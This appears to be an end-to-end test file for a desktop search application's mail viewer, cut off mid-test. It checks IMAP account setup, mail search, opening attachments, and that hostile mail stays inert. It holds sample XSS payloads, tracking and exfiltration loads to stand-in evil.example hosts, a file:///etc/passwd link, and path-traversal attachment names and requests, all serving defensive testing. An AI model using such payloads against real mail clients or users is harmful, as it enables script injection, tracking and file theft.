// Mail in the window, in real Chromium against the real application and a real Dovecot: an IMAP
// account connected through the dialog, its mail on the mail tab with mailbox chips, found mails
// opened with their attachments, hits inside attachments opened there, a hostile HTML mail that
// runs nothing and fetches nothing, real .eml and .msg files of other projects (read in place), and
// an attachment with a hostile name saved only inside the chosen folder. The desktop's programs
// (xdg-open) are stand-ins that note what they were asked to open.
import { spawnSync } from 'node:child_process';
import { existsSync, mkdirSync, readdirSync, readFileSync, statSync } from 'node:fs';
import path from 'node:path';
import sharp from 'sharp';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it as vitestIt } from 'vitest';
import { REAL_ROOT } from '../extract/support/realFixtures.ts';
import { buildPdf } from '../extract/support/pdfWriter.ts';
import { buildDocx, wp } from '../extract/support/zipWriter.ts';
import { dovecotMissing, startDovecot, type Dovecot } from '../mail/support/dovecot.ts';
import { buildEml } from '../mail/support/emlWriter.ts';
import { attachmentFolder, mailFolder } from '../../src/main/mailView.ts';
import { Programs } from '../platform/support/programs.ts';
import { until } from '../support/until.ts';
import { browserStarts, describeWindow, launchBrowser, lookAt, openWindow, repo, standinEnv, startApp, tempFolder, type RunningApp } from './support/window.ts';

// A busy machine (CI, other test files beside this one) may take long over a browser, a server and a fetch.
const it = (name: string, fn: () => void | Promise<void>) => vitestIt(name, fn, 120_000);
/**
 * The password holds Korean letters, so each login also shows that text outside ASCII reaches the
 * server intact.
 */
const user = { user: 'kim', password: '메일-비밀번호-kim' };
const from = '한빛상사 구매팀 <buyer@hanbit.example>';
/**
 * Takes a day of one digit, because the zero before it is fixed. The hour shown later depends on
 * the machine's time zone, so the date checks leave it open and look for minute 07.
 */
const date = (day: number) => `Tue, 0${day} Mar 2024 14:07:00 +0900`;

/**
 * Builds the six mails that the tests count on: four for the inbox and two for a second mailbox.
 * Adding one changes the numbers expected in the status line, the chips and the connection test.
 */
async function mails(): Promise<{ inbox: string[]; partners: string[] }> {
  // A picture 240 pixels wide; the test of the HTML mail recognises it by that width.
  const picture = await sharp({ create: { width: 240, height: 64, channels: 3, background: '#2f62e6' } })
    .composite([{ input: Buffer.from('<svg width="240" height="64"><rect x="12" y="16" width="40" height="32" rx="6" fill="#ffd666"/><rect x="64" y="24" width="160" height="16" rx="4" fill="#ffffff"/></svg>') }])
    .png().toBuffer();
  // The text searched for later lies in the second paragraph of the DOCX and on the second page of
  // the PDF, so a hit has to name its place and not just the file. The full stop right after the
  // web address checks where the link ends, and the Message-ID is what the web-mail search looks
  // for.
  const quote = buildEml({
    subject: '견적 요청 — 사무용 의자', from, to: '회사 메일 <kim@example.kr>', cc: '총무팀 <office@example.kr>', date: date(5),
    headers: ['Message-ID: <quote-1@hanbit.example>'],
    text: '안녕하세요.\n첨부한 발주서(사무용 의자 24개)와 단가표를 확인해 주세요.\n자세한 내용은 https://www.hanbit.example/order. 에서 볼 수 있습니다.\n\n한빛상사 구매팀 드림',
    parts: [
      { type: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', filename: '발주서.docx', data: buildDocx(wp('품목: 사무용 의자 24개') + wp('납품 기한은 다음 달 말일입니다')) },
      { type: 'application/pdf', filename: '단가표.pdf', data: buildPdf([['Price list'], ['Special unit price for chairs']]) },
    ],
  });
  // The picture is referred to by cid and carried as an inline part under the same identifier, so
  // it can be shown without a request to the outside.
  const report = buildEml({
    subject: '1분기 실적 보고', from: '경영지원팀 <report@example.kr>', to: 'kim@example.kr', date: date(6),
    html: `<html><head><style>h2 { color: #2f62e6; margin: 0 0 8px; } table { border-collapse: collapse; } td, th { border: 1px solid #c7d0e2; padding: 4px 10px; }</style></head>
<body><h2>1분기 실적 요약</h2><p>팀장님, 1분기 <b>실적</b>을 정리해 보내 드립니다.</p>
<p><img src="cid:chart@example.kr" alt="실적 그래프"></p>
<table><tr><th>구분</th><th>1월</th><th>2월</th><th>3월</th></tr><tr><td>매출</td><td>1,200</td><td>1,340</td><td>1,510</td></tr><tr><td>영업이익</td><td>180</td><td>210</td><td>260</td></tr></table>
<p>자세한 자료는 <a href="https://intranet.example.kr/report">사내 게시판</a>에 올려 두었습니다.</p></body></html>`,
    parts: [{ type: 'image/png', filename: 'chart.png', data: picture, cid: 'chart@example.kr', disposition: 'inline' }],
  });
  // Each way of loading something has its own host name under evil.example, and each way of
  // running a script writes its own word into the page's data, so a failure names the way that was
  // open. One style rule spells the u of url as the CSS escape \75, which a plain search for
  // "url(" would miss.
  const hostile = buildEml({
    subject: '보안 점검 안내', from: '보안팀 <security@evil.example>', to: 'kim@example.kr', date: date(7),
    html: `<html><head><meta http-equiv="refresh" content="0;url=http://refresh.evil.example/">
<link rel="stylesheet" href="http://link.evil.example/s.css"><link rel="preconnect" href="http://preconnect.evil.example/">
<link rel="prefetch" href="http://prefetch.evil.example/p"><base href="http://base.evil.example/">
<style>@import url(http://import.evil.example/x.css); body { background: url(http://css.evil.example/bg.png); } .x { background: \\75 rl(http://escape.evil.example/e.png); }
@font-face { font-family: evil; src: url(http://font.evil.example/f.woff2); } p { font-family: evil, sans-serif; }</style></head>
<body onload="parent.document.body.dataset.pwned='body'" background="http://bodybg.evil.example/b.png">
<p>보안 점검 결과를 알려 드립니다. 이 문장은 보여야 합니다.</p>
<script>parent.document.body.dataset.pwned='script'</script>
<img src="http://img.evil.example/track.png" onerror="parent.document.body.dataset.pwned='onerror'" alt="추적">
<img srcset="http://srcset.evil.example/a.png 1x" alt="">
<img src="relative.png" alt="">
<table background="http://table.evil.example/t.png"><tr><td>표 안의 글</td></tr></table>
<object data="http://object.evil.example/o.swf"></object><embed src="http://embed.evil.example/e.swf">
<audio src="http://audio.evil.example/a.mp3" autoplay></audio><input type="image" src="http://input.evil.example/i.png">
<form action="http://form.evil.example/submit" method="post"><input name="pw" value="1"><button id="hostile-submit">확인</button></form>
<p><a id="hostile-js" href="javascript:parent.document.body.dataset.pwned='js'">자세히 보기</a>
<a id="hostile-web" href="https://www.partner.example/notice">공지 보기</a>
<a id="hostile-www" href="www.partner.example/faq">자주 묻는 질문</a>
<a id="hostile-file" href="file:///etc/passwd">파일 보기</a>
<a id="hostile-data" href="data:text/html,<script>alert(1)</script>">데이터 주소</a></p>
<div class="x" style="background-image:url('http://style.evil.example/pixel.gif')">배경 그림이 있던 칸</div>
<svg width="20" height="20" onload="parent.document.body.dataset.pwned='svg'"><script>parent.document.body.dataset.pwned='svgscript'</script><image href="http://svg.evil.example/i.png" width="20" height="20"/></svg>
<iframe src="http://frame.evil.example/"></iframe>
<video poster="http://poster.evil.example/p.png"></video>
</body></html>`,
  });
  // The file name tries to climb two folders up from wherever it is saved.
  const hostileName = buildEml({
    subject: '첨부 이름 점검', from, to: 'kim@example.kr', date: date(8), text: '첨부를 저장해 보세요.',
    parts: [{ type: 'text/plain; charset=utf-8', filename: '../../밖으로 나간 파일.txt', data: '첨부 내용입니다' }],
  });
  // The number is also the day of the date, so it has to stay between 1 and 9.
  const reply = (i: number) => buildEml({ subject: `견적 회신 ${i}`, from, to: 'kim@example.kr', date: date(i), text: `회신 본문 ${i}` });
  return { inbox: [quote, report, hostile, hostileName], partners: [reply(1), reply(2)] };
}

function index(home: string, roots: string[]): void {
  // Runs the command line to its end before it returns, so the files are indexed when the next
  // step begins. A run cut off by the time limit has no exit status, and then the error names the
  // signal.
  const r = spawnSync(process.execPath, [path.join(repo, 'bin', 'delvara.js'), '--home', home, 'index', ...roots], { encoding: 'utf8', timeout: 300_000 });
  if (r.status !== 0) throw new Error(`delvara index ended with ${r.status ?? r.signal}: ${r.stderr}`);
}

/**
 * Waits for the first element that matches and reads it. An element without text content gives an
 * empty string, so callers can compare plain strings.
 */
const text = async (page: Page, selector: string) => (await page.locator(selector).first().textContent()) ?? '';
/**
 * Unlike text, this does not wait: it reads whatever matches at that moment, so callers first wait
 * for a state in which the list is complete.
 */
const texts = (page: Page, selector: string) => page.locator(selector).allTextContents();

/** The window as it stands passes axe-core in both schemes (and with DELVARA_SHOTS set to a folder, a screenshot of each). */
async function shot(page: Page, name: string): Promise<void> {
  expect(await lookAt(page, name)).toEqual([]);
}

/** Notes every search in flight and every text the hint line shows, so that tests wait for states, not times. */
async function watchPage(page: Page): Promise<void> {
  // The counter and the notes live in the page's own window object and vanish with a reload;
  // watchPage has to be called again after one.
  await page.evaluate(() => {
    const w = window as any;
    const real = w.delvara.search;
    w.__pending = 0;
    w.delvara.search = async (...args: unknown[]) => {
      w.__pending++;
      // The finally lowers the counter for a failed search too; otherwise one error would leave
      // every later wait for zero hanging.
      try { return await real(...args); } finally { w.__pending--; }
    };
    w.__hints = [];
    const hint = document.getElementById('hint')!;
    // Texts are collected as they change, so a hint replaced a moment later is still found by a
    // test that looks afterwards.
    new MutationObserver(() => w.__hints.push(hint.textContent)).observe(hint, { childList: true, characterData: true, subtree: true });
  });
}

/** Searches and waits until the list shows a row holding `row` and no search is in flight. */
async function search(page: Page, query: string, row: string): Promise<void> {
  await page.fill('#query', query);
  await page.locator('#results .row', { hasText: row }).first().waitFor();
  // The row may appear while a search is still running, and the list could then be redrawn under
  // the next click. Waiting for the counter to reach zero lets the list settle.
  await page.waitForFunction(() => (window as any).__pending === 0);
}

/** Waits until the hint line has shown a text that is or matches `expected`; answers it. */
async function hinted(page: Page, expected: string | RegExp): Promise<string> {
  // The pattern goes into the page as its source text and is rebuilt there. Its flags are not
  // carried along, so callers must give patterns that need none.
  const source = typeof expected === 'string' ? { text: expected } : { pattern: expected.source };
  try {
    // A string has to match the whole hint, and a pattern may match a part of it. The notes are
    // not cleared here, so a text shown earlier counts as well; a test that expects the same hint
    // twice empties them in between.
    const handle = await page.waitForFunction((e) => (window as any).__hints.find((h: string) => (e.text !== undefined ? h === e.text : new RegExp(e.pattern!).test(h))), source, { timeout: 45_000 });
    // What comes back is the hint as shown, which helps where a pattern was asked for.
    return (await handle.jsonValue()) as string;
  } catch (error) {
    throw new Error(`the hint line never showed ${String(expected)}; it showed ${JSON.stringify(await page.evaluate(() => (window as any).__hints))}`, { cause: error });
  }
}

/** Waits for the mail status line to say `expected`; a failure says what it said instead. */
async function mailStatusIs(page: Page, expected: string): Promise<void> {
  try {
    // The line must equal the expected text exactly, so messages about progress are passed over
    // until the final one stands there.
    await page.waitForFunction((e) => document.getElementById('mail-status')?.textContent === e, expected, { timeout: 60_000 });
  } catch (error) {
    throw new Error(`the mail status never said ${expected}; it says ${JSON.stringify(await page.evaluate(() => document.getElementById('mail-status')?.textContent))}`, { cause: error });
  }
}

const ready = (page: Page) => page.waitForSelector('dialog.viewer[open]');

async function closeViewer(page: Page): Promise<void> {
  await page.keyboard.press('Escape');
  // A closed dialog is not visible, and waitForSelector waits for visible elements by default, so
  // the state asked for is "attached".
  await page.waitForSelector('dialog.viewer:not([open])', { state: 'attached' });
}

/** Chromium and Dovecot both: skipped with a message where one is missing, a failure under CI=true. */
function describeMail(title: string, body: () => void): void {
  // Gives a message when Dovecot cannot be used. Without one the tests go on to describeWindow;
  // with one they are skipped under a title that says why, or fail when CI is "true".
  const missing = dovecotMissing();
  if (!missing) describeWindow(title, body);
  else if (process.env.CI === 'true') describe(title, () => it('needs Dovecot', () => { throw new Error(missing); }));
  else describe.skip(`${title} (skipped: ${missing})`, () => it('real server', () => {}));
}

describeMail('mail in the window', () => {
  let t: Awaited<ReturnType<typeof tempFolder>>;
  let dovecot: Dovecot;
  let app: RunningApp;
  let browser: Browser;
  let context: BrowserContext;
  let page: Page;
  let downloads: string;
  let temp: string;
  const programs = new Programs();
  const opened = () => programs.calls().filter((c) => c.program === 'xdg-open').map((c) => c.args[0]!);
  const realEml = path.join(REAL_ROOT, 'eml');
  const realMsg = path.join(REAL_ROOT, 'msg');

  beforeAll(async () => {
    t = await tempFolder('delvara-window-mail-');
    dovecot = await startDovecot({ users: [user] });
    const { inbox, partners } = await mails();
    await dovecot.append(user, 'INBOX', inbox);
    await dovecot.append(user, '거래처', partners);
    const home = path.join(t.dir, 'home');
    downloads = path.join(t.dir, '다운로드');
    temp = path.join(t.dir, 'tmp');
    for (const folder of [downloads, temp, path.join(t.dir, 'config')]) mkdirSync(folder, { recursive: true });
    const roots = [realEml, realMsg].filter((r) => existsSync(r));
    if (roots.length > 0) index(home, roots);
    programs.add('xdg-open');
    // Linux's open-with chooser is the file manager, asked over D-Bus to show the file.
    programs.add('dbus-send');
    app = await startApp(home, ['--no-window'], {
      ...standinEnv(path.join(t.dir, 'browser.log')),
      PATH: `${programs.bin}:${process.env.PATH}`,
      // The application's temporary mail folder, key file and Downloads folder stay in the test's folder.
      TMPDIR: temp,
      XDG_CONFIG_HOME: path.join(t.dir, 'config'),
      XDG_DOWNLOAD_DIR: downloads,
    });
    browser = await launchBrowser();
    ({ context, page } = await openWindow(browser, app.url));
    await context.grantPermissions(['clipboard-read', 'clipboard-write']);
    // Fetching from the server and parsing on a busy machine: every wait for a state gets a minute.
    page.setDefaultTimeout(60_000);
    page.on('pageerror', (error) => process.stderr.write(`page error: ${error.stack}\n`));
    await watchPage(page);
  }, 400_000);

  // A test that failed with a dialog open leaves the next one the window as it found it.
  afterEach(async () => {
    for (let i = 0; i < 3 && (await page.locator('dialog[open]').count()) > 0; i++) await page.keyboard.press('Escape');
  });

  afterAll(async () => {
    await browser?.close();
    await app?.stop();
    await dovecot?.stop();
    programs.remove();
    await t?.remove();
  });

  it('connects an IMAP account through the dialog, tests and saves it, and shows its mail on the mail tab with mailbox chips', async () => {
    await page.click('.tab[data-source=mail]');
    await page.waitForSelector('#mail-panel .mail-invite');
    expect(await text(page, '#mail-panel .mail-panel-title')).toBe('메일 계정을 연결하세요');
    await page.click('#mail-panel .mail-invite .primary');
    await page.waitForSelector('dialog.account-dialog[open]');
    // The first service, filled in.
    expect(await page.inputValue('#mail-preset')).toBe('mailplug');
    expect(await text(page, 'label[for=mail-password]')).toBe('앱 비밀번호');
    expect(await text(page, '.account-form .form-summary')).toBe('연결: IMAP imap.mailplug.co.kr · 포트 993 · SSL (고급 설정에서 바꿀 수 있음)');
    expect(await page.locator('.account-form details.advanced').evaluate((d) => (d as HTMLDetailsElement).open)).toBe(false);

    await page.selectOption('#mail-preset', '');
    expect(await page.locator('.account-form details.advanced').evaluate((d) => (d as HTMLDetailsElement).open)).toBe(true);
    expect(await text(page, 'label[for=mail-password]')).toBe('비밀번호 (앱 비밀번호가 필요한 서비스도 있음)');
    await page.fill('#mail-email', 'kim@example.kr');
    expect(await page.inputValue('#mail-user')).toBe('kim@example.kr');
    await page.fill('#mail-user', 'kim');
    await page.fill('#mail-email', 'kim@example.co.kr');
    expect(await page.inputValue('#mail-user')).toBe('kim');
    await page.fill('#mail-email', 'kim@example.kr');
    await page.fill('#mail-host', '127.0.0.1');
    await page.selectOption('#mail-security', 'starttls');
    expect(await page.inputValue('#mail-port')).toBe('143');
    await page.selectOption('#mail-security', 'none');
    expect(await page.locator('.account-form .form-warning').isVisible()).toBe(true);
    await page.selectOption('#mail-security', 'ssl');
    expect(await page.locator('.account-form .form-warning').isVisible()).toBe(false);
    await page.fill('#mail-port', String(dovecot.ports.imaps));
    await page.fill('#mail-name', '회사 메일');
    await page.check('.account-form .form-check');
    expect(await text(page, '.account-form .form-summary')).toBe(`연결: IMAP 127.0.0.1 · 포트 ${dovecot.ports.imaps} · SSL (고급 설정에서 바꿀 수 있음)`);

    await page.click('dialog.account-dialog .primary');
    expect(await text(page, '.account-form .form-result')).toBe('비밀번호를 입력하세요.');
    await page.fill('#mail-password', 'wrong password');
    await page.click('dialog.account-dialog .test-button');
    await page.waitForFunction(() => document.querySelector('.account-form .form-result')!.textContent!.startsWith('✖'));
    expect(await text(page, '.account-form .form-result')).toMatch(/^✖ 연결 실패: 로그인에 실패했습니다/);
    await page.fill('#mail-password', user.password);
    await page.click('dialog.account-dialog .test-button');
    await page.waitForFunction(() => document.querySelector('.account-form .form-result')!.textContent!.startsWith('✔'));
    expect(await text(page, '.account-form .form-result')).toBe('✔ 연결 성공 — 폴더 2개, 받은편지함 메일 4통');
    await shot(page, 'account-dialog');

    await page.click('dialog.account-dialog .primary');
    await page.waitForSelector('dialog.account-dialog:not([open])', { state: 'attached' });
    await mailStatusIs(page, '회사 메일: 새 메일 6통 가져옴');
    expect(await texts(page, '#mail-accounts .mail-account')).toEqual(['회사 메일']);
    expect(await page.locator('#mail-accounts .side-link').isVisible()).toBe(true);
    // The fetch time arrives with the account list reloaded after the fetch.
    await page.waitForFunction(() => document.querySelector('#mail-accounts .mail-account')?.getAttribute('title')?.includes('마지막 가져오기'));
    expect(await page.locator('#mail-accounts .mail-account').getAttribute('title')).toMatch(new RegExp(`^kim @ 127\\.0\\.0\\.1:${dovecot.ports.imaps}\\n마지막 가져오기: \\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d$`));

    expect(await text(page, '#mail-panel .mail-panel-title')).toBe('연결된 메일 계정 1개');
    expect(await text(page, '#mail-panel .mail-card-line')).toMatch(/^ {2}IMAP · 127\.0\.0\.1 · 마지막 가져오기 \d{4}-\d\d-\d\d \d\d:\d\d$/);
    await page.waitForFunction(() => [...document.querySelectorAll('#mail-panel .mailbox-chip')].map((c) => c.textContent).join('|') === '전체|받은편지함 4|거래처 2');
    await search(page, '견적', '견적 회신 1');
    await page.waitForFunction(() => document.querySelectorAll('#results .row').length === 3);
    expect(await text(page, '.tab[data-source=mail] .tab-count')).toBe(' (3)');
    await page.click('#mail-panel .mailbox-chip >> text=거래처 2');
    await page.waitForFunction(() => document.querySelectorAll('#results .row').length === 2);
    expect(await page.locator('#mail-panel .mailbox-chip', { hasText: '거래처' }).getAttribute('aria-pressed')).toBe('true');
    expect(await page.locator('#mail-panel .mailbox-chip', { hasText: '전체' }).getAttribute('aria-pressed')).toBe('false');
    expect(await text(page, '#hint')).toBe('“견적” · 거래처 (제목·보낸 사람·받는 사람·본문·첨부)');
    await shot(page, 'mail-tab');
    await page.click('#mail-panel .mailbox-chip >> text=전체');
    await page.waitForFunction(() => document.querySelectorAll('#results .row').length === 3);
  });

  it('opens a found mail with its head, attachments and linked text body', async () => {
    await search(page, '사무용 의자', '견적 요청');
    await page.locator('#results .row', { hasText: '견적 요청' }).locator('.row-main').click();
    await ready(page);
    await page.waitForSelector('dialog.viewer .attachments');
    expect(await text(page, 'dialog.viewer .viewer-title')).toBe('견적 요청 — 사무용 의자');
    expect(await page.locator('dialog.viewer .viewer-title mark').allTextContents()).toEqual(['사무용', '의자']);
    const facts = await texts(page, 'dialog.viewer .viewer-facts > *');
    expect(facts.slice(0, 6)).toEqual(['보낸 사람', from, '받는 사람', '회사 메일 <kim@example.kr>', '참조', '총무팀 <office@example.kr>']);
    expect(facts[6]).toBe('날짜');
    expect(facts[7]).toMatch(/^2024년 3월 5일 (오전|오후) \d{1,2}:07$/);
    expect(await text(page, 'dialog.viewer .attachments-title')).toBe('첨부 2개');
    expect(await texts(page, 'dialog.viewer .attachment-name')).toEqual(['발주서.docx', '단가표.pdf']);
    expect(await texts(page, 'dialog.viewer .attachment-size')).toEqual([expect.stringMatching(/^\dKB$/), expect.stringMatching(/^\dKB$/)]);
    expect(await texts(page, 'dialog.viewer .attachment:first-child button')).toEqual(['열기', '저장']);
    // The web address without the full stop that ends its sentence; the terms marked in the text.
    expect(await page.locator('dialog.viewer .mail-text .mail-link').getAttribute('data-url')).toBe('https://www.hanbit.example/order');
    expect(await text(page, 'dialog.viewer .mail-text')).toContain('https://www.hanbit.example/order. 에서');
    expect(await page.locator('dialog.viewer .mail-text mark').allTextContents()).toEqual(['사무용', '의자']);
    expect(await page.locator('dialog.viewer button', { hasText: '웹메일에서 열기' }).isVisible()).toBe(false);
    await page.click('dialog.viewer .mail-text .mail-link');
    await until(() => opened().includes('https://www.hanbit.example/order'), 45_000, 'the link handed to the browser');
    await hinted(page, '메일을 열었습니다: 견적 요청 — 사무용 의자');

    // The program buttons open the mail as fetched from the server, in the temporary mail folder.
    const before = opened().length;
    await page.click('dialog.viewer button >> text=기본 프로그램으로 열기');
    const fetched = await until(() => opened().slice(before).find((p) => p.endsWith('.eml')), 45_000, 'the fetched mail opened');
    expect(path.dirname(fetched)).toBe(mailFolder(temp));
    expect(path.basename(fetched)).toMatch(/^\d+\.eml$/);
    expect(readFileSync(fetched, 'latin1')).toContain('Message-ID: <quote-1@hanbit.example>');
    await page.click('dialog.viewer button >> text=다른 프로그램으로 열기');
    const shown = await until(() => programs.calls().find((c) => c.program === 'dbus-send'), 45_000, 'the file manager asked');
    expect(shown.args.slice(-2)).toEqual([`array:string:file://${fetched.split('/').map(encodeURIComponent).join('/')}`, 'string:']);
    await closeViewer(page);
  });

  it('a hit inside a DOCX attachment opens the mail with that attachment marked, then the attachment; one in a PDF opens it at its page', async () => {
    await search(page, '납품 기한', '견적 요청');
    await page.locator('#results .row', { hasText: '견적 요청' }).locator('.hit', { hasText: '첨부 발주서.docx 2번째 문단' }).click();
    await ready(page);
    await page.waitForSelector('dialog.viewer .attachment.focus');
    expect(await text(page, 'dialog.viewer .attachment.focus .attachment-name')).toBe('발주서.docx');
    const docx = await until(() => opened().find((p) => p.endsWith(`${path.sep}발주서.docx`)), 45_000, 'the attachment opened');
    expect(path.relative(path.join(mailFolder(temp), 'files'), path.dirname(docx))).toMatch(/^[0-9a-f]{16}$/);
    expect(readFileSync(docx).subarray(0, 2).toString()).toBe('PK');
    await shot(page, 'mail-view-text');
    await hinted(page, /^첨부 발주서\.docx을\(를\) 열었습니다\. "[^"]*납품[^"]*" 복사됨 — Ctrl\+F 후 Ctrl\+V로 찾으세요$/);
    await closeViewer(page);

    await search(page, 'Special unit price', '견적 요청');
    const location = '첨부 단가표.pdf 2쪽';
    const pdfHit = page.locator('#results .row', { hasText: '견적 요청' }).locator('.hit', { hasText: location });
    const popup = context.waitForEvent('page', { timeout: 45_000 }).catch(() => undefined);
    await pdfHit.click();
    let viewer = await popup;
    if (!viewer) {
      const started = await until(() => browserStarts(path.join(t.dir, 'browser.log')).find((s) => s.args?.[0]?.includes('/pdf-viewer/')), 45_000, 'the viewer window');
      viewer = await context.newPage();
      await viewer.goto(started.args![0]!.slice('--app='.length));
    }
    await viewer.waitForLoadState();
    const address = new URL(viewer.url());
    expect(address.pathname).toBe('/pdf-viewer/');
    expect(path.basename(address.searchParams.get('file')!)).toBe('단가표.pdf');
    expect(address.hash).toBe('#page=2');
    await hinted(page, `첨부를 일치한 곳으로 열었습니다 (${location})`);
    expect(await text(page, 'dialog.viewer .attachment.focus .attachment-name')).toBe('단가표.pdf');
    await viewer.close();
    await page.bringToFront();
    await closeViewer(page);
  });

  it('shows a hostile HTML mail as text while nothing in it runs, nothing is requested and links pass the narrow rule', async () => {
    const origin = new URL(app.url).origin;
    const requests: string[] = [];
    const record = (r: { url(): string }) => { requests.push(r.url()); };
    context.on('request', record);
    const dialogs: string[] = [];
    page.on('dialog', (d) => { dialogs.push(d.message()); void d.dismiss(); });
    const pages = context.pages().length;
    try {
      await search(page, '보안 점검', '보안 점검 안내');
      await page.locator('#results .row', { hasText: '보안 점검 안내' }).locator('.row-main').click();
      await ready(page);
      await page.waitForSelector('dialog.viewer iframe.mail-frame[data-ready]');
      const frame = page.frameLocator('dialog.viewer iframe.mail-frame');
      expect(await frame.locator('body').innerText()).toContain('보안 점검 결과를 알려 드립니다. 이 문장은 보여야 합니다.');
      expect(await frame.locator('body').innerText()).toContain('배경 그림이 있던 칸');
      expect(await frame.locator('mark').allTextContents()).toEqual(['보안', '점검']);
      // The outside pictures leave no broken-picture mark.
      expect(await frame.locator('img').evaluateAll((imgs) => imgs.map((i) => getComputedStyle(i).display))).toEqual(['none', 'none', 'none']);
      await frame.locator('#hostile-submit').click();
      await frame.locator('#hostile-js').click();
      await hinted(page, "열 수 없는 주소입니다: javascript:parent.document.body.dataset.pwned='js'");
      expect(await page.locator('#hint').getAttribute('class')).toContain('warning');
      await frame.locator('#hostile-file').click();
      await hinted(page, '열 수 없는 주소입니다: file:///etc/passwd');
      await frame.locator('#hostile-data').click();
      await hinted(page, '열 수 없는 주소입니다: data:text/html,<script>alert(1)</script>');
      await frame.locator('#hostile-web').click();
      await frame.locator('#hostile-www').click({ modifiers: ['Control'] });
      await until(() => opened().includes('https://www.partner.example/faq'), 45_000, 'the www. address opened with https');
      expect(opened()).toContain('https://www.partner.example/notice');
      await page.waitForTimeout(1000);
      expect(await page.evaluate(() => document.body.dataset.pwned ?? null)).toBeNull();
      expect(dialogs).toEqual([]);
      expect(context.pages().length).toBe(pages);
      expect(page.url().startsWith(origin)).toBe(true);
      expect(page.frames().map((f) => f.url())).toEqual([`${origin}/`, `${origin}/mail/frame`]);
      await shot(page, 'mail-view-hostile');
    } finally {
      context.off('request', record);
    }
    expect(requests.filter((r) => !r.startsWith(`${origin}/`))).toEqual([]);
    expect(requests.filter((r) => r.includes('evil.example') || r.includes('partner.example'))).toEqual([]);
    expect(requests).toContain(`${origin}/mail/frame`);
    await closeViewer(page);
  });

  it('an HTML mail shows its pictures carried inside it, its table and the terms marked in the frame', async () => {
    await search(page, '실적', '1분기 실적 보고');
    await page.locator('#results .row', { hasText: '1분기 실적 보고' }).locator('.row-main').click();
    await ready(page);
    await page.waitForSelector('dialog.viewer iframe.mail-frame[data-ready]');
    const frame = page.frameLocator('dialog.viewer iframe.mail-frame');
    const picture = frame.locator('img');
    expect(await picture.getAttribute('src')).toMatch(/^data:image\/png;base64,/);
    await page.waitForFunction(() => {
      const img = (document.querySelector('dialog.viewer iframe.mail-frame') as HTMLIFrameElement).contentDocument!.querySelector('img')!;
      return img.complete && img.naturalWidth === 240;
    });
    expect(await frame.locator('mark').allTextContents()).toEqual(['실적', '실적']);
    // The picture drawn inside the body is not listed again; the frame is as tall as the mail.
    expect(await page.locator('dialog.viewer .attachments').count()).toBe(0);
    const [frameHeight, documentHeight] = await page.evaluate(() => {
      const f = document.querySelector('dialog.viewer iframe.mail-frame') as HTMLIFrameElement;
      return [f.getBoundingClientRect().height, f.contentDocument!.documentElement.scrollHeight];
    });
    expect(frameHeight).toBeGreaterThanOrEqual(documentHeight);
    await shot(page, 'mail-view');
    await closeViewer(page);
  });

  it('a .eml and a .msg of other projects show their subject, sender, date and attachments', async () => {
    if (!existsSync(realEml) || !existsSync(realMsg)) return;
    await page.click('.tab[data-source=all]');
    await search(page, 'whitespace', 'unstructured-fake-email-attachment.eml');
    await page.locator('#results .row', { hasText: 'unstructured-fake-email-attachment.eml' }).locator('.hit').first().click();
    await ready(page);
    await page.waitForFunction(() => document.querySelector('dialog.viewer .viewer-title')?.textContent === 'Fake email with attachment');
    let facts = await texts(page, 'dialog.viewer .viewer-facts > *');
    expect(facts.slice(0, 4)).toEqual(['보낸 사람', 'Mallori Harrell <mallori@unstructured.io>', '받는 사람', 'Mallori Harrell <mallori@unstructured.io>']);
    expect(facts[5]).toMatch(/^2022년 12월 2[34]일 (오전|오후) \d{1,2}:08$/);
    expect(await texts(page, 'dialog.viewer .attachment-name')).toEqual(['fake-attachment.txt']);
    expect(await texts(page, 'dialog.viewer .attachment-size')).toEqual(['1KB']);
    await closeViewer(page);

    await search(page, 'Neverland', 'sicos-email-with-attachments.msg');
    await page.locator('#results .row', { hasText: 'sicos-email-with-attachments.msg' }).locator('.hit').first().click();
    await ready(page);
    await page.waitForFunction(() => document.querySelector('dialog.viewer .viewer-title')?.textContent === 'This is the subject');
    facts = await texts(page, 'dialog.viewer .viewer-facts > *');
    expect(facts.slice(0, 6)).toEqual(['보낸 사람', 'Kees <peterpan@neverland.com>', '받는 사람', 'crocodile@neverland.com', '참조', 'tinkerbel@neverland.com']);
    expect(facts[7]).toMatch(/^2016년 12월 [34]일 (오전|오후) \d{1,2}:08$/);
    expect(await texts(page, 'dialog.viewer .attachment-name')).toEqual(['peterpan.jpg', 'tinkerbell.jpg']);
    // Their pictures come from the core, from this mail's attachment folder only.
    await page.waitForFunction(() => [...document.querySelectorAll<HTMLImageElement>('dialog.viewer .attachment-thumb')].filter((i) => i.complete && i.naturalWidth > 0).length === 2);
    const thumb = (await page.locator('dialog.viewer .attachment-thumb').first().getAttribute('src'))!;
    const served = await context.request.get(new URL(thumb, app.url).href);
    expect([served.status(), served.headers()['content-type'], served.headers()['content-security-policy']]).toEqual([200, 'image/jpeg', "sandbox; default-src 'none'"]);
    const inFolder = path.dirname(new URL(thumb, app.url).searchParams.get('path')!);
    // A file of the mail viewed before this one is there, and is not served either.
    const earlier = path.join(attachmentFolder(path.join(realEml, 'unstructured-fake-email-attachment.eml'), temp), 'fake-attachment.txt');
    expect(existsSync(earlier)).toBe(true);
    for (const other of [earlier, '/etc/passwd', path.join(inFolder, '..', '..', 'x.eml'), path.join(inFolder, '..', path.basename(inFolder)), `${inFolder}/../${path.basename(inFolder)}/peterpan.jpg`]) {
      expect((await context.request.get(`${new URL(app.url).origin}/mail/attachment?path=${encodeURIComponent(other)}`)).status(), other).toBe(404);
    }
    await shot(page, 'mail-view-msg');
    await closeViewer(page);
  });

  it('saves an attachment with a hostile name only inside the chosen folder, asking before it replaces a file', async () => {
    await page.click('.tab[data-source=mail]');
    await search(page, '첨부 이름 점검', '첨부 이름 점검');
    await page.locator('#results .row', { hasText: '첨부 이름 점검' }).locator('.row-main').click();
    await ready(page);
    await page.waitForSelector('dialog.viewer .attachment');
    expect(await texts(page, 'dialog.viewer .attachment-name')).toEqual(['../../밖으로 나간 파일.txt']);
    await page.click('dialog.viewer .attachment button >> text=저장');
    await page.waitForSelector('dialog.save[open]');
    expect(await page.inputValue('dialog.save .save-name-field')).toBe('_.._밖으로 나간 파일.txt');
    // The name's base comes selected at once, so what the user types first replaces it.
    expect(await page.locator('dialog.save .save-name-field').evaluate((f: HTMLInputElement) => [f === document.activeElement, f.selectionStart, f.selectionEnd]))
